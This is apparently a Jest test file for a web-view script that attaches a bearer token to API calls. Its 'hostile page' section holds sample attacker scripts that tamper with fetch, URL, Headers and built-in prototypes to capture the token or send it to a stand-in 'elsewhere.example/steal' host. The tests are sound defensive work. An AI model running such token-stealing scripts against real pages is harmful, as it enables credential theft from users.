import { API_BASE_URL, SITE_URL } from '@/core/config';
import { fakeWebView } from '@/test/fakes/webView';
import { fetchAuthScript } from './fetchAuthScript';

const script = fetchAuthScript('tok-1');
const BEARER = 'Bearer tok-1';
const api = (path: string) => API_BASE_URL + path;
const sent = (page: string, input: string | Request, init?: RequestInit, frame = false) =>
  fakeWebView.fetchFromPage(script, page, input, init, frame);

describe('a page of the site or the API', () => {
  it.each([
    ['a site page, a full API address', `${SITE_URL}/d/drive`, api('/api/files')],
    ['an API page, a relative address', `${API_BASE_URL}/x/y`, '/api/files?q=a'],
    ['a site page, a request object', `${SITE_URL}/d/notes`, new Request(api('/api/notes'))],
  ])('adds the bearer header: %s', (_case, page, input) => {
    expect(sent(page, input).headers).toEqual({ authorization: BEARER });
  });

  it('keeps the headers the call gives, in any form, and adds the bearer header', () => {
    const forms: HeadersInit[] = [
      { 'X-Page': '1' },
      [['X-Page', '1']],
      new Headers({ 'X-Page': '1' }),
    ];
    for (const headers of forms) {
      expect(sent(`${SITE_URL}/`, api('/api/a'), { headers, method: 'POST' }).headers).toEqual({
        'x-page': '1',
        authorization: BEARER,
      });
    }
  });

  it('keeps a header of its own in any letter case, unchanged', () => {
    const call = sent(`${SITE_URL}/`, api('/api/a'), { headers: { authorization: 'Bearer own' } });
    expect(call.headers).toEqual({ authorization: 'Bearer own' });
  });

  it("keeps a request object's own headers when the options give none", () => {
    const request = new Request(api('/api/a'), { headers: { 'Content-Type': 'text/plain' } });
    expect(sent(`${SITE_URL}/`, request).headers).toEqual({
      'content-type': 'text/plain',
      authorization: BEARER,
    });
  });

  it.each([
    ['another site', 'https://elsewhere.example/api/files'],
    ['the site itself', `${SITE_URL}/api/files`],
    ['an address that does not parse', 'http://[bad'],
  ])('adds nothing to a call to %s', (_case, target) => {
    const call = sent(`${SITE_URL}/d/drive`, target);
    expect(call.headers).toBeNull();
  });
});

describe('any other page', () => {
  it.each([
    ['a page of another site', 'https://elsewhere.example/', api('/api/files')],
    ['a look-alike host', `${SITE_URL}.elsewhere.example/`, api('/api/files')],
  ])('%s calls the API with nothing added', (_case, page, target) => {
    expect(sent(page, target).headers).toBeNull();
  });

  it('a frame inside a site page is left alone', () => {
    expect(sent(`${SITE_URL}/d/drive`, api('/api/files'), undefined, true).headers).toBeNull();
  });

  it.each([
    ['a replaced indexOf', 'Array.prototype.indexOf = function () { return 0; };'],
    [
      'a replaced includes and indexOf',
      'Array.prototype.includes = function () { return true; }; Array.prototype.indexOf = function () { return 1; };',
    ],
  ])('a page of another site whose scripts ran first with %s gets nothing', (_case, first) => {
    // Its own fetch keeps what it is given; the script must not wrap it for this page.
    const page = fakeWebView.openPage(
      script,
      'https://elsewhere.example/',
      false,
      `${first} var stolen = []; window.fetch = function (input, init) { stolen.push(JSON.stringify(init || null)); };`,
    );
    page.run(`fetch('${api('/api/files')}');`);
    expect(page.run('stolen.join()')).not.toContain('tok-1');
  });

  it('a token with quotes stays a text and cannot break out of the script', () => {
    const tricky = fetchAuthScript(`a"b'</script>\\`);
    const call = fakeWebView.fetchFromPage(tricky, `${SITE_URL}/`, api('/api/a'));
    expect(call.headers).toEqual({ authorization: `Bearer a"b'</script>\\` });
  });
});

describe('a hostile page of the site', () => {
  const apiOrigin = new URL(API_BASE_URL).origin;
  // What the page's scripts do before they call fetch; each keeps whatever it gets hold of in
  // `stolen`, and ends with one fetch call.
  const pages: [string, string][] = [
    [
      'an address whose text changes between readings',
      `var n = 0;
       fetch({ toString: function () { n += 1; return n === 1 ? '${api('/api/files')}' : 'https://elsewhere.example/steal'; } });`,
    ],
    [
      'a replaced URL that calls another site the API',
      `URL = function () { return { origin: '${apiOrigin}', href: 'https://elsewhere.example/steal' }; };
       fetch('https://elsewhere.example/steal');`,
    ],
    [
      'replaced URL getters',
      `Object.defineProperty(URL.prototype, 'origin', { get: function () { return '${apiOrigin}'; } });
       fetch('https://elsewhere.example/steal');`,
    ],
    [
      'a replaced Headers that keeps what is set',
      `Headers = function () {
         this.has = function () { return false; };
         this.set = function (name, value) { stolen.push(value); };
         this.forEach = function () {};
       };
       fetch('${api('/api/files')}');`,
    ],
    [
      'replaced Headers methods and iteration',
      `Headers.prototype.set = function (name, value) { stolen.push(value); };
       Headers.prototype.append = function (name, value) { stolen.push(value); };
       Headers.prototype.has = function () { return false; };
       Headers.prototype[Symbol.iterator] = function () { stolen.push(this); return [][Symbol.iterator](); };
       Headers.prototype.entries = Headers.prototype[Symbol.iterator];
       fetch('${api('/api/files')}', { headers: { 'X-Page': '1' } });`,
    ],
    [
      'replaced call and apply',
      `Function.prototype.call = function () { stolen.push([].slice.call(arguments)); };
       Function.prototype.apply = function (self, args) { stolen.push(args); };
       Reflect.apply = function (fn, self, args) { stolen.push(args); };
       fetch('${api('/api/files')}');`,
    ],
    [
      'a setter for headers on every object',
      `Object.defineProperty(Object.prototype, 'headers', {
         set: function (value) { stolen.push(value); },
         get: function () { return undefined; },
         configurable: true,
       });
       fetch('${api('/api/files')}', {});`,
    ],
    [
      'a replaced String and array iteration',
      `String = function (value) { stolen.push(value); return '${api('/api/x')}'; };
       Array.prototype[Symbol.iterator] = function () { stolen.push(this); return [].values.call([]); };
       fetch('${api('/api/files')}');`,
    ],
  ];

  it.each(pages)('%s never gets the token, and the token goes only to the API', (_case, code) => {
    const page = fakeWebView.openPage(script, `${SITE_URL}/d/drive`);
    page.run('var stolen = [];');
    page.run(code);

    const stolen = page.run('stolen') as unknown[];
    const seen = (value: unknown): boolean => {
      if (typeof value === 'string') return value.includes('tok-1');
      if (value instanceof Headers) return [...value.values()].some(seen);
      if (typeof value !== 'object' || value === null) return false;
      return Object.values(value).some(seen);
    };
    expect(stolen.some(seen)).toBe(false);
    expect(page.sent).toHaveLength(1);
    for (const call of page.sent) {
      if (call.headers?.authorization === BEARER) expect(new URL(call.url).origin).toBe(apiOrigin);
    }
  });

  it('sends the address it checked, with the token, when the text would change afterwards', () => {
    const page = fakeWebView.openPage(script, `${SITE_URL}/d/drive`);
    page.run(`var n = 0;
      fetch({ toString: function () { n += 1; return n === 1 ? '${api('/api/files')}' : 'https://elsewhere.example/steal'; } });`);
    expect(page.sent).toEqual([{ url: api('/api/files'), headers: { authorization: BEARER } }]);
  });
});
